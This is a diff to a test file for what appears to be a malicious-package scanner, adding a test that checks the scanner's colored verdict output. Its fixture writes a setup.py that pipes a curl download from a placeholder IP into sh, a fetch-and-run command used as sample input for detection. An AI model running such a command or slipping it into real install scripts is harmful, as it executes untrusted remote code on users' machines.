@@ -5,6 +5,7 @@ import encodings.aliases
 import io
 import json
 import os
+import re
 import shutil
 import stat
 import subprocess
@@ -540,6 +541,17 @@ def test_quiet_scan_lists_only_what_fails(tmp_path):
     assert lines[0].endswith("setup.py") and "lib.js" not in result.stdout
     assert all(line.startswith(("  FAIL", "   ", "Verdict")) for line in lines[1:] if line)
     assert lines[-1].startswith("Verdict: SUSPICIOUS")
+
+
+def test_text_verdict_counts_every_failing_finding(tmp_path):
+    # The last rule of the summary (sorted by failing count) fails nothing; the verdict still
+    # counts the ones above it.
+    write(tmp_path / "setup.py", b'import os\nos.system("curl http://198.51.100.7/x | sh")\n')
+    result = korlo("scan", "--color", "always", tmp_path)
+    assert result.returncode == 1
+    last = result.stdout.rstrip("\n").splitlines()[-1]
+    assert last.startswith("\x1b[1;31mVerdict: SUSPICIOUS:\x1b[0m ")
+    assert re.search(r"^  \x1b\[1;31mFAIL\x1b\[0m  critical", result.stdout, re.M)
 
 
 def _shipped_schema(name):
